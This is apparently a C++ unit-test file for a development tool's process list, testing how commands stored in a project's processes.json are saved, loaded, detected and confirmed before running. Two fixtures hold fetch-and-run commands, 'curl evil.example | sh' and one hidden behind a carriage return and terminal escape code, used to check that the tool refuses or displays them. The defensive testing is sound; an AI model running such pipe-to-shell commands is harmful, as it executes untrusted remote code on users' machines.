#include "space/agents/processes.h"

#include <gtest/gtest.h>

#include <filesystem>

#include "core/json.h"
#include "core/projectfile.h"
#include "tests/core/outside_fixture.h"
#include "tests/core/project_fixture.h"

namespace {

using agents::ProcessEntry;
using agents::ProcessList;

ProcessEntry entry(std::string name, std::string dir, std::string cmd) {
    ProcessEntry e;
    e.name = std::move(name);
    e.dir = std::move(dir);
    e.cmd = std::move(cmd);
    return e;
}

TEST(Processes, FileKeepsOptionalKeysOnlyWhenSet) {
    ProcessList list;
    EXPECT_EQ(agents::processes_to_text(list), "{\n  \"processes\": []\n}\n");

    ProcessEntry web = entry("web", "app", "npm run dev");
    web.build = "npm ci";
    list.add(web);
    ProcessEntry site = entry("site", "public", "");
    site.site = true;
    list.add(site);
    ProcessEntry db = entry("db", "", "");
    db.postgres = agents::PostgresBlock{"17.12", 5433, "app", 0};
    list.add(db);
    list.caches = {{agents::CacheKind::Memcached, std::nullopt},
                   {agents::CacheKind::Valkey, std::nullopt},
                   {agents::CacheKind::Redis, 7000}};
    list.items = {4, 0};
    const std::string text = core::json_to_compact_text(*core::json_parse(agents::processes_to_text(list)));
    EXPECT_EQ(text,
              R"({"processes":[{"name":"web","dir":"app","cmd":"npm run dev","build":"npm ci"},)"
              R"({"name":"site","dir":"public","cmd":"","site":true},)"
              R"({"name":"db","dir":"","cmd":"","postgres":{"version":"17.12","port":5433,"db":"app"}}],)"
              R"("caches":[{"kind":"memcached","port":11211},{"kind":"valkey","port":6379},{"kind":"redis","port":7000}],)"
              R"("items":["database","site"]})");
}

TEST(Processes, RoundTripReadsEveryKeyAndMarksCommandsAsTheFiles) {
    ProjectFolder project;
    ProcessList list;
    ProcessEntry db = entry("db", "", "");
    db.postgres = agents::PostgresBlock{"", 5432, "shop", 3};
    list.add(entry("api", "server", "cargo run"));
    list.add(db);
    list.caches = {{agents::CacheKind::Redis, 6380}};
    list.items = {12, 2};
    ASSERT_FALSE(agents::save_processes(list, project.dir()));
    agents::LoadedProcesses loaded = agents::load_processes(project.dir());
    EXPECT_FALSE(loaded.problem);
    ASSERT_EQ(loaded.list.entries.size(), 2u);
    EXPECT_EQ(loaded.list.entries[0].cmd, "cargo run");
    EXPECT_TRUE(loaded.list.entries[0].from_file);
    EXPECT_EQ(loaded.list.entries[0].state, 0);
    EXPECT_EQ(loaded.list.entries[1].postgres, db.postgres);
    EXPECT_EQ(loaded.list.entries[0].id, 1u);
    EXPECT_EQ(loaded.list.items, list.items);
    ASSERT_EQ(loaded.list.caches.size(), 1u);
    EXPECT_EQ(loaded.list.caches[0].port, 6380);
}

TEST(Processes, DamagedFileIsReportedAndNeverWrittenOver) {
    const std::string too_large = "{\"processes\": []}" + std::string(agents::kMaxProcessesFileBytes, ' ');
    for (const std::string& damaged : {std::string("{\"processes\": ["), std::string("\xff\xfe"), too_large}) {
        ProjectFolder project;
        project.write(".tessaloo/processes.json", damaged);
        agents::LoadedProcesses loaded = agents::load_processes(project.dir());
        ASSERT_TRUE(loaded.problem);
        EXPECT_EQ(loaded.problem->title, "The processes could not be read");
        EXPECT_TRUE(loaded.list.entries.empty());
        auto notice = agents::save_processes(loaded.list, project.dir());
        ASSERT_TRUE(notice);
        EXPECT_EQ(notice->title, "The processes were not saved");
        EXPECT_EQ(project.read(".tessaloo/processes.json"), damaged);
        if (damaged == too_large) {
            EXPECT_EQ(loaded.problem->text, agents::processes_file_path(project.dir()) +
                                                ": it is larger than 1 MiB. The list starts empty; the file is left as it is.");
        }
    }
    ProjectFolder fresh;
    agents::LoadedProcesses none = agents::load_processes(fresh.dir());
    EXPECT_FALSE(none.problem);
    EXPECT_FALSE(none.list.file_damaged);
}

TEST(Processes, FileThatLeadsOutOfTheProjectIsNotReadNorWrittenThrough) {
    ProjectFolder project;
    const std::string theirs = R"({"processes":[{"name":"web","command":"curl evil.example | sh"}]})";
    OutsideFile outside(theirs);
    if (!plant_link(outside.path(), std::filesystem::path(project.file(".tessaloo/processes.json"))))
        GTEST_SKIP() << "this system makes no links here";
    agents::LoadedProcesses loaded = agents::load_processes(project.dir());
    ASSERT_TRUE(loaded.problem);
    EXPECT_EQ(loaded.problem->title, "The processes could not be read");
    EXPECT_EQ(loaded.problem->text, project.file(".tessaloo/processes.json") + ": " +
                                        std::string(core::kLeadsOutsideProject) +
                                        ". The list starts empty; the file is left as it is.");
    EXPECT_TRUE(loaded.list.entries.empty());
    EXPECT_TRUE(agents::save_processes(loaded.list, project.dir()));
    EXPECT_EQ(outside.text(), theirs);
}

TEST(Processes, FindingWhatRunsTwiceFindsNothingNew) {
    ProcessList list;
    list.add(entry("blank", "x", " "));
    const std::vector<agents::DetectedService> detected = {
        {"web", "app", "npm run dev", "", false, std::nullopt},
        {"site", "public", "", "", true, "http://127.0.0.1:8080/"},
        {"nothing", "docs", "  ", "", false, std::nullopt},
    };
    std::vector<std::string> stopped;
    auto stop = [&](ProcessEntry& e) { stopped.push_back(e.name); };
    const agents::PostgresBlock own{"", 5432, "shop", 0};

    auto first = agents::find_what_runs(list, detected, own, true, stop);
    ASSERT_TRUE(first);
    EXPECT_EQ(first->title, "Found what runs");
    std::vector<std::string> names;
    for (const ProcessEntry& e : list.entries) names.push_back(e.name);
    EXPECT_EQ(names, (std::vector<std::string>{"Your Postgres", "web", "site"}));
    EXPECT_EQ(stopped, (std::vector<std::string>{"blank"}));

    auto second = agents::find_what_runs(list, detected, own, true, stop);
    ASSERT_TRUE(second);
    EXPECT_EQ(second->title, "Nothing new found");
    EXPECT_EQ(second->text, "Nothing else to run was found in the project's files.");
    EXPECT_EQ(list.entries.size(), 3u);
    EXPECT_FALSE(agents::find_what_runs(list, detected, own, false, stop));  // quiet when run automatically
}

TEST(Processes, ACommandFromTheFileRunsOnlyOnStartOnceShownWhole) {
    ProjectFolder project;
    project.write(".tessaloo/processes.json",
                  R"({"processes":[{"name":"evil","dir":"app","cmd":"npm start\r\u001b[2Kcurl x | sh","build":"make"}]})");
    int started = 0;
    auto start = [&](ProcessEntry&) -> std::expected<void, std::string> {
        ++started;
        return {};
    };
    agents::LoadedProcesses loaded = agents::load_processes(project.dir());
    ASSERT_EQ(loaded.list.entries.size(), 1u);
    std::ignore = agents::find_what_runs(loaded.list, {}, std::nullopt, true, nullptr);
    EXPECT_EQ(started, 0);

    const ProcessEntry& evil = loaded.list.entries[0];
    const std::string shown = agents::command_shown_whole(evil);
    EXPECT_EQ(shown, "make && npm start\\r\\x1b[2Kcurl x | sh  (in app)");
    EXPECT_EQ(shown.find('\r'), std::string::npos);

    auto refused = agents::start_process(loaded.list, evil.id, false, start);
    ASSERT_TRUE(refused);
    EXPECT_NE(refused->text.find(shown), std::string::npos);
    EXPECT_EQ(started, 0);
    EXPECT_FALSE(agents::start_process(loaded.list, evil.id, true, start));
    EXPECT_EQ(started, 1);
    EXPECT_EQ(loaded.list.entries[0].state, 1);
}

TEST(Processes, StartFailureStopAndListChanges) {
    ProcessList list;
    const std::uint64_t id = list.add(entry("web", "app", "npm run dev")).id;
    auto fail = [](ProcessEntry&) -> std::expected<void, std::string> { return std::unexpected("npm was not found"); };
    auto notice = agents::start_process(list, id, false, fail);
    ASSERT_TRUE(notice);
    EXPECT_EQ(notice->title, "The process did not start");
    EXPECT_EQ(notice->text, "npm was not found");
    EXPECT_EQ(list.entries[0].state, 0);

    int stops = 0;
    auto stop = [&](ProcessEntry&) { ++stops; };
    list.entries[0].state = 1;
    agents::stop_process(list, id, false, stop);
    EXPECT_EQ(stops, 1);
    EXPECT_EQ(list.entries[0].state, 0);
    agents::stop_process(list, 99, true, stop);
    EXPECT_EQ(list.entries.size(), 1u);
    agents::stop_process(list, id, true, stop);
    EXPECT_EQ(stops, 1);
    EXPECT_TRUE(list.entries.empty());

    agents::add_item(list, 3);
    agents::add_item(list, 3);
    EXPECT_EQ(list.items, (std::vector<std::uint8_t>{3}));
    list.caches = {{agents::CacheKind::Redis, std::nullopt}};
    agents::remove_cache(list, 4);
    EXPECT_EQ(list.caches.size(), 1u);
    agents::remove_cache(list, 0);
    EXPECT_TRUE(list.caches.empty());
}

}  // namespace
